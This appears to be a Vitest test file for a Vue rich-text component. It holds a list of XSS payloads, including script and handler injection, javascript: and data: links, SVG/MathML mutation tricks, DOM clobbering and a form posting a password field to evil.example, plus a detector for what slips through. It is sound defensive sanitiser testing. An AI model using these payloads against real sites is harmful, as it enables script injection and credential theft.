// @vitest-environment jsdom
// DOMPurify needs a full HTML parser; happy-dom's gives it wrong trees.
import { mount } from '@vue/test-utils'
import { describe, expect, it } from 'vitest'
import { useRecordingPlatform } from '@/platform/fake'
import { richTextDrawn } from '@/test/richTextDrawn'
import RichText from './RichText.vue'

/** Markup an attacker might slip into a notice, a guide or a post. */
const PAYLOADS: [string, string][] = [
  ['a script', '<script>alert(1)</script>'],
  ['a script in another case', '<ScRiPt>alert(1)</sCrIpT>'],
  ['a script split by a comment', '<scr<!-- -->ipt>alert(1)</script>'],
  ['an error handler', '<img src=x onerror=alert(1)>'],
  ['a load handler on the body', '<body onload=alert(1)>'],
  ['a handler with odd spacing', '<img src=x\nonerror\n=\nalert(1)>'],
  ['a focus handler', '<a autofocus onfocus=alert(1) href="#">x</a>'],
  ['a javascript link', '<a href="javascript:alert(1)">x</a>'],
  ['a javascript link with entities', '<a href="jav&#x61;script&colon;alert(1)">x</a>'],
  ['a javascript link with a tab', '<a href="java\tscript:alert(1)">x</a>'],
  ['a data link of HTML', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['a data frame', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['an object', '<object data="javascript:alert(1)"></object>'],
  ['an embed', '<embed src="javascript:alert(1)">'],
  ['an SVG with a script', '<svg><script>alert(1)</script></svg>'],
  ['an SVG onload', '<svg onload=alert(1)></svg>'],
  ['an SVG link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['an SVG animation setting a link', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>'],
  ['a MathML link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
  ['a MathML namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
  ['a base address', '<base href="https://evil.example/">'],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['a style sheet', '<style>body{background:url(javascript:alert(1))}</style>'],
  ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a style attribute with javascript', '<p style="background:url(javascript:alert(1))">x</p>'],
  ['a style expression', '<p style="width:expression(alert(1))">x</p>'],
  ['a form posting away', '<form action="https://evil.example"><input name="userPass"><button>go</button></form>'],
  ['a button with a form action', '<button formaction="javascript:alert(1)">x</button>'],
  ['a template', '<template><img src=x onerror=alert(1)></template>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['a video poster of javascript', '<video poster="javascript:alert(1)" controls></video>'],
  ['a source of javascript', '<video controls><source src="javascript:alert(1)"></video>'],
  ['a srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['an id that clobbers', '<img name="getElementById"><form id="location"></form>'],
]

/**
 * Attribute values are tested after the parser has decoded them, so an address written with
 * entities, such as jav&#x61;script&colon;, is matched in its plain form. Leading white space and
 * letter case make no difference. The pattern has no global flag, so test keeps no position
 * between calls.
 */
const DANGEROUS_ADDRESS = /^\s*(javascript|vbscript|data):/i

/** Everything in the view that could run code or leave the page. */
function dangers(root: Element): string[] {
  // Findings are gathered as text instead of stopping at the first one, so a failed comparison
  // with the empty list names what got through, for example "img onerror".
  const found: string[] = []
  // This visits the descendants of the root, not the root itself. The content of a template
  // element lives in a separate fragment that the query does not enter, so the tag list below
  // counts the template itself.
  for (const el of root.querySelectorAll('*')) {
    // HTML elements give their tag name in capitals while SVG and MathML elements keep their own
    // case; lowering it lets one list serve them all.
    const tag = el.tagName.toLowerCase()
    // These tags count by being there at all, whatever they hold.
    if (['script', 'iframe', 'object', 'embed', 'base', 'meta', 'style', 'link', 'form', 'template', 'frame', 'frameset'].includes(tag)) found.push(`<${tag}>`)
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      // The prefix covers handlers without a list of their names.
      if (name.startsWith('on')) found.push(`${tag} ${name}`)
      // A srcdoc counts whatever its value, since it holds markup and not an address. The other
      // attributes count only when the address pattern matches.
      if (['href', 'src', 'action', 'formaction', 'poster', 'xlink:href', 'srcdoc', 'data'].includes(name) && (DANGEROUS_ADDRESS.test(attr.value) || name === 'srcdoc')) found.push(`${tag} ${name}=${attr.value}`)
      // Here url( counts with any address in it, so a style that merely loads a picture is
      // reported too.
      if (name === 'style' && /javascript:|expression\s*\(|url\s*\(/i.test(attr.value)) found.push(`${tag} style=${attr.value}`)
      // A named element can hide a document property of the same name. The in operator also sees
      // inherited properties, so getElementById and location are both found.
      if ((name === 'id' || name === 'name') && attr.value in document) found.push(`${tag} ${name}=${attr.value}`)
    }
  }
  return found
}

describe('the rich-text view fed an XSS list', () => {
  it.each(PAYLOADS)('shows %s without a script, handler or dangerous address', async (_case, payload) => {
    useRecordingPlatform()
    // The payload stands between two paragraphs. The first is parsed before the payload can open
    // anything, so its text must survive; this also shows that an empty list of dangers did not
    // come from an empty view.
    const wrapper = mount(RichText, { props: { html: `<p>前</p>${payload}<p>后</p>` } })
    // The sanitiser arrives through a dynamic import, so the markup is drawn some time after the
    // mount. Looking earlier could pass on a view that has nothing in it yet.
    await richTextDrawn()
    expect(dangers(wrapper.element as Element)).toEqual([])
    // The text around it is still shown.
    expect(wrapper.text()).toContain('前')
    wrapper.unmount()
  })
})
